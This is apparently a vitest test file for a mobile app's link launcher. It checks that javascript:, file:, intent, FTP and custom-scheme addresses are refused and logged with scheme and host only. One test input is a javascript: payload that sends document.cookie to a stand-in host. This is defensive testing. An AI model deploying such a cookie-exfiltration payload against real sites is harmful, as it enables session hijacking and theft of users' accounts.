import { afterEach, describe, expect, it, vi } from "vitest";
import { launchUrl, setLinkOpener, type LinkOpener } from "./links";

afterEach(() => vi.restoreAllMocks());

describe("a link that cannot be opened", () => {
  it.each([
    ["a script", "javascript:fetch('https://x.example/?c='+document.cookie)", "javascript:"],
    ["a device file", "file:///data/user/0/ru.zavelda.field/files/secret.txt", "file:"],
    ["an intent with its extras", "intent://scan/#Intent;S.token=abc;end", "intent://scan"],
    [
      "an FTP address with a password and a key",
      "ftp://user:pa55@files.example:2121/a?key=K3Y",
      "ftp://files.example:2121",
    ],
    ["an app scheme with a token", "myapp://t0ken@open/doc?id=5", "myapp://open"],
    ["text that is no address", "see /home/user?key=K3Y", "(not an address)"],
  ])("is logged with its scheme and host only: %s", async (_what, address, logged) => {
    const opened: string[] = [];
    const opener: LinkOpener = {
      openWeb: async (u) => void opened.push(u),
      openMail: async (u) => void opened.push(u),
    };
    setLinkOpener(opener);
    const warn = vi.spyOn(console, "warn").mockImplementation(() => {});
    expect(await launchUrl(address)).toBe(false);
    expect(opened).toEqual([]);
    expect(warn.mock.calls).toEqual([[`Could not launch ${logged}`]]);
  });
});
